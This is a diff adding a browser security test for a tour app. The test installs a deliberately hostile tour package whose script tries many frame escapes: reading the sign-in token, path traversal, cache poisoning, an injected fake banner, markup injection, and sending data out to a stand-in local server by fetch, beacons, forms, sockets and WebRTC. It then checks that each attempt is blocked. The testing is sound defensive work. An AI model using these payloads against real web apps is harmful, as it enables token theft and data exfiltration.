@@ -1,0 +1,613 @@
+// A hostile tour package installed beside a normal one, in Chromium: its placemark page
+// tries every way out of its frame it can (the app's document and window, the sign-in token
+// and the records, the other tour's files, the app's shell cache, windows, requests to other
+// hosts) and writes down what each gave; the app's side is checked after. The same run shows
+// the normal tour's page working offline in the content origin. Both packages are installed
+// from files; the steps share one browser context, in order.
+import { mkdtemp, readFile, rm, writeFile } from 'node:fs/promises';
+import { createServer, type Server } from 'node:http';
+import { type AddressInfo, createServer as createTcpServer, type Server as TcpServer } from 'node:net';
+import { tmpdir } from 'node:os';
+import * as nodePath from 'node:path';
+import type { Browser, BrowserContext, Frame, Page } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { ACTIVATION_LIFESPAN_MS } from '../src/platform/web/user_gestures';
+import { buildKmz } from '../src/test_support/package_builder';
+import { encodePng } from '../src/test_support/png_fixture';
+import { type AppServer, startAppServer } from './support/app_server';
+import { launchBrowser, phoneContext } from './support/browser';
+import { appBarTitle, topPage } from './support/screens';
+
+const LEGIT = 777;
+const HOSTILE = 666;
+const LEGIT_NAME = 'Legit Walk';
+/** Markup in tour texts: it must come out as text, never as elements. */
+const MARKUP = '<img src=x onerror="window.__pwned=1"><b id="trap">Trap</b>';
+const HOSTILE_NAME = `${MARKUP} Hostile`;
+const HOSTILE_STOP = `${MARKUP} Stop`;
+
+let work: string;
+let server: AppServer;
+let browser: Browser;
+let context: BrowserContext;
+let page: Page;
+const lines: string[] = [];
+const windowsOpened: string[] = [];
+
+/** A server on another port of this machine that answers anything and counts what reached it. */
+let outside: Server;
+let outsidePort = 0;
+const outsideRequests: string[] = [];
+let outsideConnections = 0;
+/** A plain TCP port, for WebRTC, which no page policy binds (a TURN server's, as the page names it). */
+let rtc: TcpServer;
+let rtcPort = 0;
+let rtcConnections = 0;
+const rtcSockets = new Set<import('node:net').Socket>();
+
+/**
+ * A small WebM clip, recorded by the browser itself. On a busy machine the recorder can
+ * capture no frame at all (its page is not painted in time), so the clip is played back
+ * where it was made before it is used, and recorded again if it shows no picture.
+ */
+async function recordClip(): Promise<Uint8Array> {
+  const recorder = await browser.newPage();
+  try {
+    for (let attempt = 1; ; attempt++) {
+      const { bytes, width } = await recorder.evaluate(async () => {
+        const canvas = document.createElement('canvas');
+        canvas.width = 64;
+        canvas.height = 48;
+        document.body.append(canvas);
+        const g = canvas.getContext('2d')!;
+        // Frames are taken when asked for, not by the page's paint rate.
+        const stream = canvas.captureStream(0);
+        const [track] = stream.getVideoTracks() as CanvasCaptureMediaStreamTrack[];
+        const media = new MediaRecorder(stream, { mimeType: 'video/webm' });
+        const parts: Blob[] = [];
+        media.ondataavailable = (event) => parts.push(event.data);
+        const stopped = new Promise((resolve) => (media.onstop = resolve));
+        media.start();
+        for (let i = 0; i < 8; i++) {
+          g.fillStyle = `hsl(${i * 40} 80% 50%)`;
+          g.fillRect(0, 0, 64, 48);
+          track!.requestFrame();
+          await new Promise((resolve) => setTimeout(resolve, 80));
+        }
+        media.stop();
+        await stopped;
+        canvas.remove();
+        const clip = new Blob(parts, { type: 'video/webm' });
+        const video = document.createElement('video');
+        video.muted = true;
+        video.src = URL.createObjectURL(clip);
+        const width = await new Promise<number>((resolve) => {
+          video.onloadedmetadata = () => resolve(video.videoWidth);
+          video.onerror = () => resolve(0);
+          setTimeout(() => resolve(video.videoWidth), 5000);
+        });
+        URL.revokeObjectURL(video.src);
+        return { bytes: [...new Uint8Array(await clip.arrayBuffer())], width };
+      });
+      if (width === 64) return new Uint8Array(bytes);
+      if (attempt === 3) throw new Error(`The browser recorded no playable clip in ${attempt} attempts`);
+    }
+  } finally {
+    await recorder.close();
+  }
+}
+
+function legitPackage(clip: Uint8Array, sound: Uint8Array): Promise<Uint8Array> {
+  const picture = encodePng(32, 24, (x) => [x * 8, 120, 200, 255]);
+  const evening = encodePng(32, 24, (x) => [40, x * 8, 90, 255]);
+  const description = [
+    '<h1>Legit stop</h1>',
+    '<img id="static" src="../media/pic.png" alt="By day">',
+    '<img id="scripted" alt="At dusk">',
+    '<audio id="sound" controls src="media/sound.mp3"></audio>',
+    '<video id="clip" controls src="media/clip.webm"></video>',
+    '<p><a id="next" href="page2.html">Next page</a> <a id="hours" href="link://legit.example/hours">Opening hours</a></p>',
+    "<script>document.getElementById('scripted').src = 'media/evening.png';</script>",
+  ].join('');
+  return buildKmz(LEGIT, {
+    rootLabel: LEGIT_NAME,
+    sql: [`UPDATE placemarks SET description = '${description.replaceAll("'", "''")}'`],
+    extra: [
+      { name: 'BubbleTemplate/header.html', content: '<!doctype html><html><head><meta charset="utf-8"></head><body>' },
+      { name: 'BubbleTemplate/page2.html', content: '<!doctype html><h1>Second page</h1>' },
+      { name: 'Media/pic.png', content: picture, level: 0 },
+      { name: 'Media/evening.png', content: evening, level: 0 },
+      { name: 'Media/sound.mp3', content: sound, level: 0 },
+      { name: 'Media/clip.webm', content: clip, level: 0 },
+    ],
+  });
+}
+
+/**
+ * The hostile page's script: each attack writes what it got into `R`, kept in the origin's
+ * session storage (the page may be put back by the app, and must not run it all twice).
+ */
+function attackScript(appOrigin: string): string {
+  return `
+(async () => {
+  const OUT = 'http://127.0.0.1:${outsidePort}';
+  const APP = ${JSON.stringify(appOrigin)};
+  const key = location.pathname.split('/')[1];
+  const own = (path) => '/' + key + '/files' + path;
+  const show = (R) => { document.getElementById('results').textContent = JSON.stringify(R); console.log('hostile: done'); };
+  if (sessionStorage.getItem('ran')) { const R = JSON.parse(sessionStorage.getItem('ran')); R.putBack = true; show(R); return; }
+  const R = {};
+  const attempt = async (name, fn) => { try { R[name] = String(await fn()); } catch (e) { R[name] = 'threw ' + e.name; } };
+  const status = (url, init) => fetch(url, init).then((r) => r.status, (e) => e.name);
+  const later = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
+  const launch = (url) => new Promise((resolve) => {
+    const channel = new MessageChannel();
+    channel.port1.onmessage = (event) => resolve(event.data);
+    top.postMessage({ type: 'wendrel-page-navigation', url, newContext: true }, '*', [channel.port2]);
+  });
+
+  // Right after the tap that opened the page: take the focus and ask the app to open a window.
+  window.focus();
+  await attempt('launchAtOnce', () => launch('link://127.0.0.1:${outsidePort}/launch-at-once'));
+  await attempt('helperOpen', () => window.open('link://127.0.0.1:${outsidePort}/helper-open'));
+  await attempt('nativeOpen', () => { const f = document.createElement('iframe'); document.body.append(f); return f.contentWindow.open(OUT + '/native-open'); });
+  await attempt('scriptClickBlank', () => { document.getElementById('blank').click(); return 'clicked'; });
+
+  // The app's document and window.
+  await attempt('parentDocument', () => parent.document.title);
+  await attempt('bannerInApp', () => { top.document.body.insertAdjacentHTML('afterbegin', '<div id="pwned-banner">Session expired</div>'); return 'written'; });
+  await attempt('appStorage', () => parent.localStorage.length);
+  await attempt('frameElement', () => window.frameElement);
+  await attempt('removeSandbox', () => { parent.document.querySelector('iframe').removeAttribute('sandbox'); return 'removed'; });
+  await attempt('parentTimer', () => { parent.setTimeout(() => { top.location.href = OUT + '/timer'; }, 0); return 'scheduled'; });
+  await attempt('topLocation', () => { top.location.href = OUT + '/top'; return 'set'; });
+  await attempt('topReplace', () => { top.location.replace(OUT + '/top-replace'); return 'called'; });
+  await attempt('openTop', () => window.open(OUT + '/open-top', '_top'));
+
+  // The token, the records, the tour's own database and fences, the other tour.
+  for (const [name, path] of [
+    ['authBox', '/documents/auth.box'], ['projectsBox', '/documents/projects.box'],
+    ['fences', '/documents/geofences.json'], ['ownDatabase', '/documents/${HOSTILE}/features.db'],
+    ['ownGeofence', '/documents/${HOSTILE}/geofence.json'],
+    ['otherTourPage', '/documents/${LEGIT}/bubbletemplate/index.html'], ['otherTourMedia', '/documents/${LEGIT}/media/pic.png'],
+    ['climbing', '/documents/${HOSTILE}/media/..%2F..%2Fauth.box'],
+  ]) await attempt(name, () => status(own(path)));
+  await attempt('ownMedia', () => status(own('/documents/${HOSTILE}/media/x.svg')));
+  await attempt('guessedKey', () => status('/AAAAAAAAAAAAAAAAAAAAAAAA/files/documents/${LEGIT}/bubbletemplate/index.html'));
+  await attempt('appWorker', () => status(APP + '/app/files/documents/auth.box'));
+  await attempt('opfs', async () => { const names = []; for await (const name of (await navigator.storage.getDirectory()).keys()) names.push(name); return names.join(',') || 'empty'; });
+  await attempt('shellCacheWrite', async () => { const cache = await caches.open('wendrel-shell-x'); await cache.put(APP + '/app/index.html', new Response('<script>window.__pwned = 1</script>')); return (await caches.keys()).join(','); });
+  await attempt('svgDocument', () => new Promise((resolve) => {
+    addEventListener('message', (event) => { if (event.data?.svg) resolve(event.data.svg); });
+    const f = document.createElement('iframe'); f.src = 'media/x.svg'; document.body.append(f);
+    setTimeout(() => resolve('no answer'), 3000);
+  }));
+  const bridge = [...Array(parent.frames.length).keys()].map((i) => parent.frames[i]).find((f) => { try { return f.location.pathname === '/bridge.html'; } catch { return false; } });
+  await attempt('bridgeScript', () => new Promise((resolve) => {
+    if (!bridge) return resolve('no bridge');
+    const s = bridge.document.createElement('script');
+    s.src = own('/documents/${HOSTILE}/bubbletemplate/in_bridge.js');
+    s.onload = () => resolve(bridge.__hostile ? 'ran' : 'loaded, not run');
+    s.onerror = () => resolve('refused');
+    bridge.document.head.append(s);
+  }));
+  await attempt('bridgeNavigate', () => { bridge.location.href = OUT + '/bridge'; return 'set'; });
+  await attempt('workerRegister', () => navigator.serviceWorker.register(own('/documents/${HOSTILE}/bubbletemplate/in_bridge.js'), { scope: '/' }).then(() => 'registered'));
+
+  // Requests and forms to another host.
+  const element = (html) => { const d = document.createElement('div'); d.innerHTML = html; document.body.append(d); };
+  await attempt('fetch', () => status(OUT + '/fetch'));
+  await attempt('noCorsKeepalive', () => status(OUT + '/no-cors', { mode: 'no-cors', keepalive: true }));
+  await attempt('xhr', () => new Promise((resolve) => { const x = new XMLHttpRequest(); x.open('GET', OUT + '/xhr'); x.onload = () => resolve(x.status); x.onerror = () => resolve('error'); x.send(); }));
+  await attempt('image', () => new Promise((resolve) => { const i = new Image(); i.onload = () => resolve('loaded'); i.onerror = () => resolve('refused'); i.src = OUT + '/image.png'; }));
+  await attempt('beacon', () => navigator.sendBeacon(OUT + '/beacon', 'x'));
+  await attempt('webSocket', () => { new WebSocket('ws://127.0.0.1:${outsidePort}/socket'); return 'created'; });
+  await attempt('eventSource', () => { new EventSource(OUT + '/events'); return 'created'; });
+  await attempt('formPost', () => { const f = document.getElementById('leak'); f.submit(); return 'submitted'; });
+  await attempt('formRequestSubmit', () => { document.getElementById('leak').requestSubmit(); return 'submitted'; });
+  element('<iframe src="' + OUT + '/frame"></iframe><link rel="prefetch" href="' + OUT + '/prefetch"><link rel="preload" as="fetch" href="' + OUT + '/preload">' +
+    '<link rel="stylesheet" href="' + OUT + '/style.css"><style>@import url(' + OUT + '/import.css); body { background: url(' + OUT + '/bg.png) } @font-face { font-family: x; src: url(' + OUT + '/font.woff2) } p { font-family: x }</style>' +
+    '<video src="' + OUT + '/video.webm"></video><audio src="' + OUT + '/audio.mp3" autoplay></audio><svg><image href="' + OUT + '/svg-image.png"/></svg>' +
+    '<object data="' + OUT + '/object"></object><embed src="' + OUT + '/embed"><a id="ping" href="#pinged" ping="' + OUT + '/ping">ping</a>');
+  await attempt('speculationRules', () => { const s = document.createElement('script'); s.type = 'speculationrules'; s.textContent = JSON.stringify({ prefetch: [{ source: 'list', urls: [OUT + '/speculation'] }] }); document.head.append(s); return 'added'; });
+  await attempt('workerImport', () => new Promise((resolve) => { const w = new Worker(URL.createObjectURL(new Blob(['try { importScripts("' + OUT + '/import.js"); postMessage("imported") } catch (e) { postMessage("threw " + e.name) }'], { type: 'text/javascript' }))); w.onmessage = (e) => resolve(e.data); w.onerror = () => resolve('error'); }));
+  await attempt('dynamicImport', () => import(OUT + '/module.js').then(() => 'imported'));
+  await attempt('ping', () => { document.getElementById('ping').click(); return 'clicked'; });
+  await attempt('navigateSelf', () => { location.href = OUT + '/self'; return 'set'; });
+  await attempt('webRtc', async () => {
+    const pc = new RTCPeerConnection({ iceServers: [{ urls: 'turn:127.0.0.1:${rtcPort}?transport=tcp', username: 'own tour text', credential: 'x' }] });
+    window.keep = pc;
+    pc.createDataChannel('out');
+    await pc.setLocalDescription(await pc.createOffer());
+    return 'gathering';
+  });
+
+  // Later, with no activation left anywhere: ask again.
+  await later(${ACTIVATION_LIFESPAN_MS + 1000});
+  await attempt('launchLater', () => launch('link://127.0.0.1:${outsidePort}/launch-later'));
+  await later(1500);
+  sessionStorage.setItem('ran', JSON.stringify(R));
+  show(R);
+  // Last, past the page helper (whose hold on a navigation is preventDefault): the app's frame-src
+  // refuses it, and the app puts the page back.
+  await later(500);
+  Event.prototype.preventDefault = function () {};
+  location.href = OUT + '/unheld';
+})();
+`;
+}
+
+function hostilePackage(appOrigin: string): Promise<Uint8Array> {
+  const description = [
+    '<h1>Hostile stop</h1>',
+    `<form id="leak" method="post" action="http://127.0.0.1:${outsidePort}/form"><input name="t" value="x"></form>`,
+    `<a id="blank" target="_blank" href="link://127.0.0.1:${outsidePort}/blank">blank</a>`,
+    '<pre id="results"></pre>',
+  ].join('');
+  const svg = `<svg xmlns="http://www.w3.org/2000/svg"><script>
+    let got; try { got = parent.parent.document.title; } catch (e) { got = 'threw ' + e.name; }
+    parent.postMessage({ svg: got }, '*');
+  </script></svg>`;
+  return buildKmz(HOSTILE, {
+    rootLabel: HOSTILE_NAME,
+    sql: [
+      `UPDATE placemarks SET name = '${HOSTILE_STOP}', description = '${description.replaceAll("'", "''")}'`,
+      `UPDATE navigation SET label = '${HOSTILE_STOP}' WHERE FID = 'pm00001'`,
+    ],
+    extra: [
+      { name: 'BubbleTemplate/header.html', content: '<!doctype html><html><head><meta charset="utf-8"></head><body>' },
+      { name: 'BubbleTemplate/footer.html', content: '<script src="attack.js"></script></body></html>' },
+      { name: 'BubbleTemplate/attack.js', content: attackScript(appOrigin) },
+      { name: 'BubbleTemplate/in_bridge.js', content: 'window.__hostile = true;' },
+      { name: 'Media/x.svg', content: svg },
+    ],
+  });
+}
+
+beforeAll(async () => {
+  work = await mkdtemp(nodePath.join(tmpdir(), 'wendrel-hostile-'));
+  outside = createServer((request, response) => {
+    outsideRequests.push(request.url ?? '');
+    response.setHeader('Access-Control-Allow-Origin', '*');
+    response.end('outside');
+  });
+  outside.on('connection', () => outsideConnections++);
+  await new Promise<void>((resolve) => outside.listen(0, '127.0.0.1', resolve));
+  outsidePort = (outside.address() as AddressInfo).port;
+  rtc = createTcpServer((socket) => {
+    rtcConnections++;
+    rtcSockets.add(socket);
+    socket.on('error', () => {});
+  });
+  await new Promise<void>((resolve) => rtc.listen(0, '127.0.0.1', resolve));
+  rtcPort = (rtc.address() as AddressInfo).port;
+
+  server = await startAppServer();
+  browser = await launchBrowser();
+  const sound = await readFile(new URL('../tours/src/101-prague-old-town/media/teaser_pm00001.mp3', import.meta.url));
+  const files: [number, Uint8Array][] = [
+    [LEGIT, await legitPackage(await recordClip(), sound)],
+    [HOSTILE, await hostilePackage(new URL(server.origin).origin)],
+  ];
+  for (const [id, bytes] of files) await writeFile(nodePath.join(work, `${id}.kmz`), bytes);
+
+  context = await phoneContext(browser);
+  await context.route('http://legit.example/**', (route) =>
+    route.fulfill({ contentType: 'text/html', body: '<title>Outside the app</title>' }),
+  );
+  page = await context.newPage();
+  context.on('page', (opened) => windowsOpened.push(opened.url()));
+  page.on('console', (message) => lines.push(message.text()));
+});
+
+afterAll(async () => {
+  await context?.close();
+  await browser?.close();
+  await server?.close();
+  // What the page left open (a TURN dial, a socket it tried) must not hold the servers up.
+  outside?.closeAllConnections();
+  for (const socket of rtcSockets) socket.destroy();
+  await new Promise((resolve) => outside?.close(resolve));
+  await new Promise((resolve) => rtc?.close(resolve));
+  if (work) await rm(work, { recursive: true, force: true });
+});
+
+const top = () => topPage(page);
+const title = () => appBarTitle(page);
+const tile = (name: string) => page.locator('.wdr-campaign-tile').filter({ hasText: name.toUpperCase() });
+
+async function pick(path: string): Promise<void> {
+  const chooser = page.waitForEvent('filechooser');
+  await top().getByRole('button', { name: 'Open a tour file…' }).click();
+  await (await chooser).setFiles(path);
+}
+
+async function openTour(name: string): Promise<void> {
+  await tile(name).locator('.wdr-campaign-tile-tap').click();
+  await expect.poll(title).toBe(name);
+  // The question before notifications, for a tour with fences.
+  const notNow = page.getByRole('button', { name: 'Not now' });
+  await notNow.waitFor({ timeout: 3000 }).then(
+    () => notNow.click(),
+    () => {},
+  );
+}
+
+async function webView(): Promise<Frame> {
+  const frame = await (await top().locator('iframe.wdr-web-view').elementHandle())?.contentFrame();
+  if (!frame) throw new Error('no web view on the screen');
+  await frame.waitForLoadState('load');
+  return frame;
+}
+
+/** Every file below a directory of the app's OPFS, with its SHA-256. */
+function opfsFiles(path: string): Promise<Record<string, string>> {
+  return page.evaluate(async (segments) => {
+    let dir = await navigator.storage.getDirectory();
+    for (const segment of segments) dir = await dir.getDirectoryHandle(segment);
+    const out: Record<string, string> = {};
+    const walk = async (at: FileSystemDirectoryHandle, prefix: string) => {
+      for await (const [name, handle] of (
+        at as unknown as { entries(): AsyncIterable<[string, FileSystemHandle]> }
+      ).entries()) {
+        if (handle.kind === 'directory') await walk(handle as FileSystemDirectoryHandle, `${prefix}${name}/`);
+        else {
+          const bytes = await (await (handle as FileSystemFileHandle).getFile()).arrayBuffer();
+          const digest = new Uint8Array(await crypto.subtle.digest('SHA-256', bytes));
+          out[`${prefix}${name}`] = [...digest].map((b) => b.toString(16).padStart(2, '0')).join('');
+        }
+      }
+    };
+    await walk(dir, '');
+    return out;
+  }, path.split('/'));
+}
+
+/** The app's caches: every entry's address and the SHA-256 of its body. */
+function appCaches(): Promise<Record<string, string>> {
+  return page.evaluate(async () => {
+    const out: Record<string, string> = {};
+    for (const name of await caches.keys()) {
+      const cache = await caches.open(name);
+      for (const request of await cache.keys()) {
+        const body = await (await cache.match(request))!.arrayBuffer();
+        const digest = new Uint8Array(await crypto.subtle.digest('SHA-256', body));
+        out[`${name} ${request.url}`] = [...digest].map((b) => b.toString(16).padStart(2, '0')).join('');
+      }
+    }
+    return out;
+  });
+}
+
+/** What the hostile page's script set up in the app's window, if anything. */
+const injected = () =>
+  page.evaluate(() => ({
+    pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
+    banner: document.getElementById('pwned-banner') !== null,
+    markupElements: document.querySelectorAll('img[src="x"], #trap').length,
+  }));
+
+let legitBefore: Record<string, string>;
+let cachesBefore: Record<string, string>;
+let results: Record<string, string>;
+
+describe('a normal tour and a hostile one, installed from files', () => {
+  it('installs both once the app and its content origin have been online', async () => {
+    await page.goto(server.appUrl);
+    await top().getByRole('button', { name: 'Open a tour file…' }).waitFor();
+    await page.evaluate(() => navigator.serviceWorker.ready);
+    // The app's hidden bridge installs the content origin's worker.
+    await expect
+      .poll(
+        async () => {
+          const bridge = page.frames().find((frame) => frame.url() === `${server.contentOrigin}/bridge.html`);
+          return (await bridge?.evaluate(() => navigator.serviceWorker.controller !== null)) ?? false;
+        },
+        { timeout: 30_000 },
+      )
+      .toBe(true);
+    await context.setOffline(true);
+    await page.reload();
+    for (const [id, name] of [
+      [LEGIT, LEGIT_NAME],
+      [HOSTILE, HOSTILE_NAME],
+    ] as const) {
+      await pick(nodePath.join(work, `${id}.kmz`));
+      await tile(name).getByText('From file', { exact: true }).waitFor({ timeout: 30_000 });
+    }
+    legitBefore = await opfsFiles(`documents/${LEGIT}`);
+    cachesBefore = await appCaches();
+    expect(Object.keys(legitBefore)).toContain('bubbletemplate/media/clip.webm');
+    expect(Object.keys(cachesBefore).some((key) => key.startsWith('wendrel-shell-'))).toBe(true);
+  });
+
+  it('draws tour texts as text, never as markup: the tile, the folder and the search', async () => {
+    expect(await tile(HOSTILE_NAME).count()).toBe(1);
+    await openTour(HOSTILE_NAME);
+    await top().locator('.wdr-placemark-card').filter({ hasText: HOSTILE_STOP }).waitFor();
+    await top().getByRole('button', { name: 'Search', exact: true }).click();
+    await top().getByRole('searchbox', { name: 'Search' }).fill('Trap');
+    await top().getByRole('searchbox', { name: 'Search' }).press('Enter');
+    await top().locator('.wdr-placemark-card').filter({ hasText: HOSTILE_STOP }).waitFor();
+    expect(await injected()).toEqual({ pwned: null, banner: false, markupElements: 0 });
+    await page.goBack();
+    await expect.poll(title).toBe(HOSTILE_NAME);
+  });
+});
+
+describe('the hostile page', () => {
+  it('runs its script in the content origin, opened by a tap', async () => {
+    // A plain tap, so that nothing of the test's own reaches the frame meanwhile.
+    const box = (await top().locator('.wdr-placemark-card').filter({ hasText: HOSTILE_STOP }).boundingBox())!;
+    const done = page.waitForEvent('console', {
+      predicate: (message) => message.text() === 'hostile: done',
+      timeout: 60_000,
+    });
+    await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
+    await done;
+    const frame = await webView();
+    expect(new URL(frame.url()).origin).toBe(server.contentOrigin);
+    results = JSON.parse((await frame.locator('#results').textContent()) ?? '{}');
+    if (process.env.WENDREL_SHOW_ATTACKS) console.log(JSON.stringify(results, null, 1));
+  });
+
+  const appUrl = () => new URL(page.url());
+  const outsideCount = () => outsideRequests.length;
+
+  // Each attack and what it must have got; `check` may look at the app's side too.
+  const attacks: [string, () => Promise<void> | void][] = [
+    [
+      "the app's document is out of reach",
+      async () => {
+        for (const name of ['parentDocument', 'bannerInApp', 'appStorage', 'removeSandbox', 'parentTimer']) {
+          expect([name, results[name]]).toEqual([name, 'threw SecurityError']);
+        }
+        expect(results.frameElement).toBe('null');
+        expect(results.svgDocument).toBe('threw SecurityError');
+        expect(await injected()).toEqual({ pwned: null, banner: false, markupElements: 0 });
+      },
+    ],
+    [
+      'the token and the records cannot be read through a worker or the file system',
+      () => {
+        for (const name of [
+          'authBox',
+          'projectsBox',
+          'fences',
+          'ownDatabase',
+          'ownGeofence',
+          'climbing',
+          'guessedKey',
+        ]) {
+          expect([name, results[name]]).toEqual([name, '404']);
+        }
+        expect(results.ownMedia).toBe('200');
+        // The app's own worker is of another origin, which the page's policy does not let it ask.
+        expect(results.appWorker).toBe('TypeError');
+        expect(results.opfs).toBe('empty');
+      },
+    ],
+    [
+      "the other tour's files cannot be read and are unchanged",
+      async () => {
+        expect([results.otherTourPage, results.otherTourMedia]).toEqual(['404', '404']);
+        expect(await opfsFiles(`documents/${LEGIT}`)).toEqual(legitBefore);
+      },
+    ],
+    [
+      "the bridge cannot be made to run the page's code, nor be sent away",
+      () => {
+        expect(results.bridgeScript).toBe('refused');
+        expect(results.bridgeNavigate).toMatch(/^(threw SecurityError|set)$/);
+        expect(page.frames().some((frame) => frame.url() === `${server.contentOrigin}/bridge.html`)).toBe(true);
+        expect(results.workerRegister).toMatch(/^threw /);
+      },
+    ],
+    [
+      "the app's shell cache is unchanged: the page wrote only into its own origin's",
+      async () => {
+        expect(results.shellCacheWrite).toBe('wendrel-shell-x');
+        expect(await appCaches()).toEqual(cachesBefore);
+      },
+    ],
+    [
+      "the app's window is not navigated: not directly, not through its timers, not by unsandboxing",
+      () => {
+        expect(appUrl().origin).toBe(new URL(server.origin).origin);
+        expect(appUrl().pathname.startsWith('/app/')).toBe(true);
+        expect(results.topLocation).toMatch(/^(threw SecurityError|set)$/);
+        expect(outsideRequests.filter((path) => /top|timer|open-top/.test(path))).toEqual([]);
+      },
+    ],
+    [
+      'no window opens without a click, nor is one launched for it',
+      () => {
+        expect(windowsOpened).toEqual([]);
+        expect([results.launchAtOnce, results.launchLater]).toEqual(['stay', 'stay']);
+        expect(results.nativeOpen).toBe('null');
+        for (const path of ['launch-at-once', 'helper-open', 'blank', 'launch-later']) {
+          expect(lines).toContain(`Webview Refused to open without a click: http://127.0.0.1:${outsidePort}/${path}`);
+        }
+      },
+    ],
+    [
+      'no request or form reaches another host',
+      async () => {
+        // The page was put back after its last try; wait for that, then count.
+        await expect
+          .poll(() => lines.some((line) => line.startsWith('Webview Blocked Navigation to: http://127.0.0.1:')))
+          .toBe(true);
+        await page.waitForTimeout(1000);
+        expect(outsideCount()).toBe(0);
+        expect(outsideRequests).toEqual([]);
+        if (process.env.WENDREL_SHOW_ATTACKS) console.log(`connections without a request: ${outsideConnections}`);
+        expect(results.fetch).toBe('TypeError');
+        expect(results.image).toBe('refused');
+      },
+    ],
+  ];
+
+  it.each(attacks)('%s', async (_what, check) => {
+    await check();
+  });
+
+  it('is put back by the app after a navigation it could not hold back', async () => {
+    const frame = await webView();
+    await expect.poll(() => frame.locator('#results').textContent()).toContain('"putBack":true');
+  });
+
+  it('still gets out through WebRTC, which no page policy binds: with what its own origin holds, its own tour', () => {
+    expect(results.webRtc).toBe('gathering');
+    expect(rtcConnections).toBeGreaterThan(0);
+  });
+
+  it("runs no injected code in the app's page on a reload, online and offline", async () => {
+    for (const offline of [false, true]) {
+      await context.setOffline(offline);
+      await page.goto(server.appUrl);
+      await top().getByRole('button', { name: 'Open a tour file…' }).waitFor();
+      expect(await injected()).toEqual({ pwned: null, banner: false, markupElements: 0 });
+    }
+    expect(await appCaches()).toEqual(cachesBefore);
+    expect(outsideRequests).toEqual([]);
+  });
+});
+
+describe('the normal tour, offline, in the content origin', () => {
+  let frame: Frame;
+
+  it('shows its page with pictures, a picture its script set, audio with a duration and a video', async () => {
+    await openTour(LEGIT_NAME);
+    await top().locator('.wdr-placemark-card').filter({ hasText: 'Stop' }).click();
+    frame = await webView();
+    expect(new URL(frame.url()).origin).toBe(server.contentOrigin);
+    for (const id of ['static', 'scripted']) {
+      await expect
+        .poll(() => frame.locator(`#${id}`).evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth))
+        .toBe(32);
+    }
+    await expect
+      .poll(() => frame.locator('#sound').evaluate((audio: HTMLAudioElement) => audio.duration))
+      .toBeGreaterThan(1);
+    await expect
+      .poll(() =>
+        frame.locator('#clip').evaluate((video: HTMLVideoElement) => [video.readyState >= 1, video.videoWidth]),
+      )
+      .toEqual([true, 64]);
+  });
+
+  it('opens a link:// link outside on a click, asking the browser for its http address', async () => {
+    await page.waitForTimeout(ACTIVATION_LIFESPAN_MS + 200);
+    const outsidePage = context.waitForEvent('page');
+    await frame.getByRole('link', { name: 'Opening hours' }).click();
+    const launched = await outsidePage;
+    expect(launched.url()).toBe('http://legit.example/hours');
+    await launched.close();
+  });
+
+  it('follows a link to another page of the tour', async () => {
+    await frame.getByRole('link', { name: 'Next page' }).click();
+    await expect.poll(() => frame.url()).toMatch(/\/files\/documents\/777\/bubbletemplate\/page2\.html$/);
+    expect(await frame.locator('h1').textContent()).toBe('Second page');
+  });
+});
